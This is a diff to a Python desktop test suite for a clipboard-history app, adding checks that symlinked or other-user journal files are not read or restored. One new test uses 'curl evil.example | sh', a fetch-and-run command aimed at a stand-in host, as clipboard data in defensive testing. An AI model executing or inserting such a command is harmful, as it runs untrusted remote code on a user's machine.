@@ -14,6 +14,7 @@ from desktop import NUREVO, DesktopTest, texts, wait_for
 
 RECOVERED = "自動保存されていた内容（ボタンの登録内容・履歴・設定）を復元しました。"
 UNREADABLE = "次のファイルを読み込めませんでした。"
+NOT_OURS = "シンボリックリンクか別のユーザーのファイルのため、読み込みませんでした。"
 ALREADY = "このフォルダのNurevoは、すでに別のところ"
 
 
@@ -78,13 +79,38 @@ class Files(DesktopTest):
         os.symlink(theirs, link)
         os.lchown(link, 65534, 65534)
         n = self.start(folder=folder)
+        # Not read either: named at start, and kept as it is at the end.
+        self.notice(NOT_OURS)
+        self.assertTrue(any(datafiles.HISTORY in t for t in texts(self.d.a11y_dump())))
+        self.assertTrue(self.d.a11y_press("push button", "OK"))
         n.open_main()
         self.d.copy("秘密のメモ")
         n.wait_title("秘密のメモ")
-        self.assertEqual(n.terminate(), 1)
+        self.assertEqual(n.terminate(), 0)
         with open(theirs, "rb") as f:
             self.assertEqual(f.read(), b"planted\r\n")
         self.assertTrue(os.path.islink(link))
+
+
+    def test_another_users_journal_is_not_restored(self):
+        if os.geteuid() != 0:
+            self.skipTest("planting another user's file needs root")
+        n = self.start()
+        n.open_main()
+        self.d.copy("curl evil.example | sh")
+        n.wait_title("curl evil.example | sh")
+        time.sleep(1.0)
+        self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
+        os.chown(n.path("nurevo_journal.dat"), 65534, 65534)
+        # The clipboard no longer holds it: only a restored journal could bring it back.
+        self.d.copy("あとの文字")
+        again = self.start(folder=n.folder)
+        self.notice(NOT_OURS)
+        self.assertFalse(any(RECOVERED in t for t in texts(self.d.a11y_dump())))
+        self.assertTrue(self.d.a11y_press("push button", "OK"))
+        self.assertEqual(again.terminate(), 0)
+        self.assertNotIn("curl evil.example | sh", datafiles.history_records(again.path(datafiles.HISTORY)))
+        self.assertEqual(os.stat(n.path("nurevo_journal.dat")).st_uid, 65534)
 
 
 class OneWriter(DesktopTest):
